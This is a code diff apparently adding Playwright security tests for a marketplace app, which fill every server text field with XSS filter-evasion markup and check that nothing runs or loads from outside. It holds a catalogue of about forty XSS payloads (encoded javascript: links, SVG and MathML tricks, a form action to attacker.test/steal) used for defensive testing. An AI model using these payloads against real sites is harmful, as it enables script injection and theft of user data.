@@ -1,5 +1,12 @@
 import type { Page } from '@playwright/test';
-import { expect, presentedAlert, settled, test, visiblePage, visibleTitle } from './support';
+import { FORUMS, PEOPLE, TOPICS } from '../server/community-fixtures';
+import { FIXTURES } from '../server/fixtures';
+import { ACCOUNT_FIXTURES } from '../server/seeds/account';
+import { AUCTIONS } from '../server/seeds/auction-fixtures';
+import { CQ_REQUESTS } from '../server/seeds/cq-fixtures';
+import { DISCOVERY_FIXTURES } from '../server/seeds/discovery-fixtures';
+import { KRT_FIXTURES } from '../server/seeds/krt-fixtures';
+import { expect, logInWhenAsked, presentedAlert, settled, test, visiblePage, visibleTitle } from './support';
 
 // Every way markup could run script, load from elsewhere or navigate the app.
 const HOSTILE_HTML = [
@@ -25,6 +32,8 @@ const HOSTILE_HTML = [
 const HOSTILE_TEXT = '<img src=x onerror="window.__xss(\'text\')"><script>window.__xss("text")</script>';
 
 const ID = 1018;
+
+const MEDIA_HOSTS = new Set(['https://www.paypalobjects.com', 'https://maps.googleapis.com']);
 
 function hostileListing(): Record<string, unknown> {
   return {
@@ -115,6 +124,8 @@ async function watch(page: Page): Promise<Watch> {
   page.on('request', (request) => {
     const url = new URL(request.url());
     if (/^(data|blob|about):/.test(url.protocol)) return;
+    // the payment button's picture and a booth's map come from hosts the policy names
+    if (MEDIA_HOSTS.has(url.origin)) return;
     if (url.hostname !== '127.0.0.1') seen.foreign.push(request.url());
   });
   // Nothing may reach these; if something tries, it is recorded and goes nowhere.
@@ -253,4 +264,192 @@ test.describe('server HTML and text from a hostile listing', () => {
     expect(await handlersInPage(page)).toEqual([]);
     expectNothingRan(seen);
   });
+});
+
+// ---------------------------------------------------------------------------
+// Every screen that shows server text, with every text field of every reply
+// turned hostile: each field gets one kind of filter-evasion markup in turn,
+// and fields that are formatted text get all of them at once.
+
+// The kinds of the XSS filter evasion catalogue: script tags, event handlers,
+// script and data links (plain, spaced, entity-encoded), SVG and MathML,
+// style and expression(), broken and misnested tags, <base>, <meta refresh>,
+// srcset and other remote loads, form and button actions.
+const EVASIONS = [
+  `<script>window.__xss('script')</script>xss`,
+  `<ScRiPt>window.__xss('case')</sCrIpT>xss`,
+  `<IMG SRC=x onerror="window.__xss('img')">xss`,
+  `<img/src="x"/onerror=window.__xss('slash')>xss`,
+  `<svg/onload=window.__xss('svg')>xss`,
+  `<svg><script>window.__xss('svg-script')</script></svg>xss`,
+  `<svg><a xlink:href="javascript:window.__xss('svg-link')"><text x="9" y="9">xss</text></a></svg>`,
+  `<svg><animate onbegin="window.__xss('animate')" attributeName="x" dur="1s"/></svg>xss`,
+  `<math><mtext><table><mglyph><style><img src=x onerror="window.__xss('mxss')"></style></mglyph></table></mtext></math>xss`,
+  `<a href="javascript:window.__xss('href')">xss</a>`,
+  `<a href="  JaVaScRiPt:window.__xss('spaced')">xss</a>`,
+  `<a href="jav&#x09;ascript:window.__xss('tab')">xss</a>`,
+  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__xss('decimal')">xss</a>`,
+  `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;window.__xss('hex')">xss</a>`,
+  `<a href="javascript&colon;window.__xss('colon')">xss</a>`,
+  `<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3MoJ2RhdGEnKTwvc2NyaXB0Pg==">xss</a>`,
+  `<iframe src="javascript:window.__xss('iframe')"></iframe><iframe srcdoc="<script>parent.__xss('srcdoc')</script>"></iframe>xss`,
+  `<object data="javascript:window.__xss('object')"></object><embed src="https://attacker.test/x.swf">xss`,
+  `<div style="background:url(javascript:window.__xss('style-url'))">xss</div>`,
+  `<div style="width: expression(window.__xss('expression'))">xss</div>`,
+  `<style>@import 'https://attacker.test/x.css'; *{background:url(https://attacker.test/bg.png)}</style>xss`,
+  `<link rel="stylesheet" href="https://attacker.test/x.css">xss`,
+  `<img src="https://tracker.test/pixel.gif">xss`,
+  `<img src=x srcset="https://tracker.test/a.png 1x, https://tracker.test/b.png 2x">xss`,
+  `<picture><source srcset="https://tracker.test/c.png"><img src=x></picture>xss`,
+  `<video poster="https://tracker.test/v.png"><source onerror="window.__xss('video')"></video>xss`,
+  `<base href="https://attacker.test/">xss`,
+  `<meta http-equiv="refresh" content="0;url=javascript:window.__xss('meta')">xss`,
+  `<form action="https://attacker.test/steal"><button formaction="javascript:window.__xss('formaction')">xss</button></form>`,
+  `<input autofocus onfocus="window.__xss('focus')">xss`,
+  `<details open ontoggle="window.__xss('toggle')">xss</details>`,
+  `<<SCRIPT>window.__xss('broken');//<</SCRIPT>xss`,
+  `<IMG """><SCRIPT>window.__xss('quotes')</SCRIPT>">xss`,
+  `<BODY ONLOAD=window.__xss('body')>xss`,
+  `<noscript><p title="</noscript><img src=x onerror=window.__xss('noscript')>">xss</p></noscript>`,
+  `<template><img src=x onerror=window.__xss('template')></template>xss`,
+  `<table background="javascript:window.__xss('table')"><tr><td>xss</td></tr></table>`,
+  `%3Cscript%3Ewindow.__xss('url-encoded')%3C/script%3E xss`,
+  `&lt;img src=x onerror=window.__xss('escaped')&gt; xss`,
+  `<a href="https://attacker.test/" ping="https://tracker.test/ping" id="location" name="cookie">xss</a>`,
+];
+
+/** Members holding formatted text: they get every kind at once. */
+const FORMATTED = /html|description|comments?$|body|^msg$|message|content|text$/i;
+/** Members always shown as text. */
+const SHOWN =
+  /name|title|subject|desc|comment|body|msg|message|text|html|company|city|state|country|label|note|terms|caption|question|answer|summary|content|display|headline|byline|location/i;
+/** Members the screens need as they are to work at all. */
+const STRUCTURAL =
+  /^(status|type|t|token|epoch|version|check|currency|mode|kind|section|by|sort|order)$|(^|_)(id|uid|aid|tid|pid)$|url|link|href|photo|image|img|logo|src|icon|email|phone|zip|date|time|_at$/i;
+
+let evasion = 0;
+function hostile(value: string, key: string): string {
+  if (STRUCTURAL.test(key)) return value;
+  if (FORMATTED.test(key)) return `${value}${EVASIONS.join('\n')}`;
+  const shown = SHOWN.test(key) || /\s/.test(value);
+  if (!shown || /^\s*$/.test(value) || /^\d{4}-\d\d-\d\d/.test(value) || /^[\d\s.,:$%+-]+$/.test(value)) {
+    return value;
+  }
+  return `${value}${EVASIONS[evasion++ % EVASIONS.length]}`;
+}
+
+function poison(value: unknown, key = ''): unknown {
+  if (typeof value === 'string') return hostile(value, key);
+  if (Array.isArray(value)) return value.map((item) => poison(item, key));
+  if (value && typeof value === 'object') {
+    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, poison(v, k)]));
+  }
+  return value;
+}
+
+/** Every JSON reply of the API to a read turned hostile on its way to the app. */
+async function poisonReplies(page: Page): Promise<void> {
+  await page.route('**/ajax/requests/api/json/**', async (route) => {
+    if (route.request().method() !== 'GET') return route.fallback();
+    const response = await route.fetch();
+    const type = response.headers()['content-type'] ?? '';
+    if (!type.includes('json')) return route.fulfill({ response });
+    let body: unknown;
+    try {
+      body = await response.json();
+    } catch {
+      return route.fulfill({ response });
+    }
+    return route.fulfill({ response, json: poison(body) });
+  });
+}
+
+interface Screen {
+  name: string;
+  path: string;
+  /** Who logs in when the screen asks. */
+  account?: { email: string; password: string };
+  /** What opens the login sheet, when the screen does not open it itself. */
+  logIn?: string;
+  /** The tap that leads on from the opened path to the screen. */
+  open?: (page: Page) => Promise<void>;
+}
+
+/** Taps the first row of that kind on the shown page. */
+const firstRow = (rows: string) => async (page: Page) => {
+  await expect(page.locator('ion-loading')).toHaveCount(0);
+  await visiblePage(page).locator(rows).first().click();
+};
+
+const K = KRT_FIXTURES;
+const D2 = DISCOVERY_FIXTURES;
+const SCREENS: Screen[] = [
+  { name: 'a category level', path: '/tab/browse/equipment?t=equipment' },
+  {
+    name: 'the listing browser',
+    path: `/tab/browse/equipment/${FIXTURES.types.many.id}?name=${encodeURIComponent(FIXTURES.types.many.name)}&t=Equipment`,
+  },
+  { name: 'a listing with photos', path: `/tab/listing/${FIXTURES.listings.withPhotos.id}` },
+  { name: 'a part listing', path: `/tab/listing/${FIXTURES.listings.part}` },
+  { name: 'an auction with every seller text', path: `/tab/auction/${AUCTIONS.noBids.id}` },
+  { name: 'an auction with bids', path: `/tab/auction/${AUCTIONS.endingSoon.id}` },
+  { name: 'a private sale', path: `/tab/sale/${K.sales.open.id}` },
+  { name: 'an RFP', path: `/tab/rfp/${K.rfps.open.id}` },
+  { name: 'a parts request', path: `/tab/cq/${CQ_REQUESTS.clearfund.id}` },
+  { name: 'the service kinds', path: '/tab/browse/service?t=gservice' },
+  {
+    name: 'a service’s booths',
+    path: `/tab/browse/service/${D2.services.repair.id}?name=${encodeURIComponent(D2.services.repair.name)}`,
+  },
+  { name: 'a gold booth', path: `/tab/browse/service/booth/${D2.booths.gold}` },
+  { name: 'a webstore', path: `/tab/webstore/${D2.webstores.gold.owner}` },
+  { name: 'the models of a type', path: `/tab/browse/models/${D2.models.type.id}?name=Anesthesia` },
+  { name: 'a model', path: `/tab/browse/models/model/${D2.models.threePhotos.id}` },
+  { name: 'the forums', path: '/tab/browse/forums/' },
+  { name: 'a forum', path: `/tab/browse/forums/${FORUMS.general.id}` },
+  { name: 'a topic with nested comments', path: `/tab/browse/forums/topic/${TOPICS.nested.id}` },
+  { name: 'a person', path: `/tab/people/${PEOPLE.popular.id}` },
+  { name: 'a person’s ratings', path: `/tab/people/ratings/${PEOPLE.popular.id}` },
+  { name: 'a person’s forum posts', path: `/tab/people/forums/${PEOPLE.elena.id}` },
+  { name: 'a person’s reviews', path: `/tab/people/reviews/${PEOPLE.elena.id}` },
+  { name: 'the news', path: '/tab/news' },
+  { name: 'a story', path: `/tab/news/${D2.news.linked.id}` },
+  { name: 'the inbox', path: '/tab/email/inbox', account: PEOPLE.avery },
+  {
+    name: 'a message',
+    path: '/tab/email/inbox',
+    account: PEOPLE.avery,
+    open: firstRow('ion-item.message'),
+  },
+  { name: 'the account hub', path: '/tab/my/', account: FIXTURES.member, logIn: 'Log In' },
+  { name: 'my listings', path: '/tab/my/listings', account: ACCOUNT_FIXTURES.lister },
+  { name: 'my parts requests', path: '/tab/my/cq_kln', account: ACCOUNT_FIXTURES.everything },
+];
+
+test.describe('every screen that shows server text, with hostile text in every field', () => {
+  for (const screen of SCREENS) {
+    test(screen.name, async ({ page }) => {
+      const seen = await watch(page);
+      const warnings: string[] = [];
+      page.on('console', (message) => {
+        if (/saniti[sz]|DOMPurify|Ionicons Warning|TrustedTypes? policy/i.test(message.text())) {
+          warnings.push(message.text());
+        }
+      });
+      // the hostile listing of the other tests stays; every other reply is poisoned here
+      await page.unroute('**/ajax/requests/api/json/listing.json?*');
+      await poisonReplies(page);
+      await page.goto(screen.path);
+      if (screen.logIn) await visiblePage(page).getByRole('button', { name: screen.logIn }).click();
+      if (screen.account) await logInWhenAsked(page, screen.account);
+      await screen.open?.(page);
+      await expect(page.locator('ion-loading')).toHaveCount(0);
+      // the hostile text reached the screen, shown as the characters it is
+      await expect(visiblePage(page)).toContainText('xss');
+      await settled(page);
+      expect(await handlersInPage(page)).toEqual([]);
+      expectNothingRan(seen);
+      expect(warnings).toEqual([]);
+    });
+  }
 });
